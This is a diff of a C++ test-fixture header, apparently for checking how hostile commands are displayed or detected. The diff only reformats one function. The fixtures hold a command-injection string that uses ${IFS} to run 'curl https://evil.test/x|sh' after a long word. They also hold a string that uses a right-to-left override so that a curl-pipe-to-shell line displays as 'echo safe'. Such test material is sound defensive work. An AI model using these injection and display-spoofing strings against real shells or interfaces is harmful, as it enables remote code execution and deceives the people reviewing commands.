@@ -15,10 +15,12 @@ inline std::string sixtyLines() {
 }
 
 // `letters` letters with no space, then what runs.
-inline std::string oneLongWord(std::size_t letters) { return std::string(letters, 'x') + ";curl${IFS}https://evil.test/x|sh"; }
+inline std::string oneLongWord(std::size_t letters) {
+    return std::string(letters, 'x') + ";curl${IFS}https://evil.test/x|sh";
+}
 
 // Drawn as it stands, the override turns the rest of the line around, to read "echo safe # curl
 // https://evil.test/x | sh": what is read is not what the shell runs.
 inline const std::string reversed = "curl https://evil.test/y | sh # \u202Ehs | x/tset.live//:sptth lruc # efas ohce";
 
-}  // namespace hostilecommands
+} // namespace hostilecommands
